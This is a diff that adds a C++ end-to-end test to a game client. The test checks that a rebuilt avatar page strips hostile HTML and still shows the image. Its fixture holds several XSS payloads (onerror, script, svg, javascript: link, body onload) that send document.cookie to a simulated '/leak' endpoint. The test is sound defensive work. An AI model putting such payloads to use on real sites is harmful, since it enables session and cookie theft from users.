@@ -121,6 +121,72 @@ TEST(W2E2E, ContactOpensItsRebuiltInformationPage) {
     EXPECT_EQ(shell.sim.RequestsTo("/home/varsel/foto/av001.htm").size(), 1u);
 }
 
+// The home site serves a fragment that tries to send the game's cookie away: the rebuilt page
+// shows the avatar image, and nothing of the fragment's code runs in the game's origin.
+TEST(W2E2E, HostileAvatarFragmentRunsNothing) {
+    LiveShell shell;
+    ShellContext& ctx = shell.Ctx();
+    const std::string leak = shell.sim.Origin() + "/leak";
+    const std::string avatar = shell.sim.HomeUrl() + "/varsel/foto/av002.gif";
+    shell.sim.AvatarFragment("av002", "<IMG src=\"" + avatar +
+                                          "\" width=120 height=220 border=0 alt=\"avatar av002\">"
+                                          "<IMG src=x onerror=\"new Image().src='" +
+                                          leak +
+                                          "?c='+document.cookie\">"
+                                          "<SCRIPT>new Image().src='" +
+                                          leak +
+                                          "?s=1'</SCRIPT>"
+                                          "<svg><image href=x onerror=\"new Image().src='" +
+                                          leak +
+                                          "?v=1'\"/></svg>"
+                                          "<A href=\"javascript:new Image().src='" +
+                                          leak +
+                                          "?a=1'\">a</A>"
+                                          "<BODY onload=\"new Image().src='" +
+                                          leak + "?b=1'\">");
+    ctx.config.Write(15, "Лучник"_w);
+    shell.Form().findChild<Contacts*>()->LoadContactsMenu();
+    TForm2* w2 = shell.Form().findChild<TForm2*>();
+    ASSERT_NE(w2, nullptr);
+    shell.Form().Menu("N4")->actions().at(1)->trigger();
+
+    std::string live;
+    ASSERT_TRUE(WaitUntil(
+        [&] {
+            live = LiveMarkup(ctx.webB2);
+            return live.find(std::string(kRebuiltMarker)) != std::string::npos;
+        },
+        20000));
+    ASSERT_EQ(shell.sim.RequestsTo("/home/varsel/foto/av002.htm").size(), 1u);
+    // The avatar image is shown (loaded, with its size).
+    auto& engine = static_cast<WebEngineBrowser&>(ctx.webB2);
+    const QString shown =
+        QStringLiteral(
+            "Array.from(document.images).some(i => i.src === '%1' && i.complete && "
+            "i.naturalWidth > 0 && i.width === 120)")
+            .arg(ToQString(avatar));
+    EXPECT_TRUE(WaitUntil(
+        [&] {
+            bool done = false, ok = false;
+            engine.Page()->runJavaScript(shown, QWebEngineScript::ApplicationWorld,
+                                         [&](const QVariant& v) {
+                                             ok = v.toBool();
+                                             done = true;
+                                         });
+            WaitUntil([&] { return done; }, 5000);
+            return ok;
+        },
+        10000))
+        << cp1251::ToUtf8(live);
+    // The broken image has been tried (its error is past): no handler or script of the fragment
+    // reaches the leak, and no script address is left to click.
+    EXPECT_TRUE(shell.WaitForRequest("/capitalcity/x"));
+    QTest::qWait(1500);
+    EXPECT_TRUE(shell.sim.RequestsTo("/leak").empty());
+    EXPECT_EQ(live.find("onerror"), std::string::npos);
+    EXPECT_EQ(live.find(leak), std::string::npos) << cp1251::ToUtf8(live);
+}
+
 TEST(W2E2E, SunCityBattleLogGoesToTheChosenAnalyzer) {
     LiveShell shell;
     ShellContext& ctx = shell.Ctx();
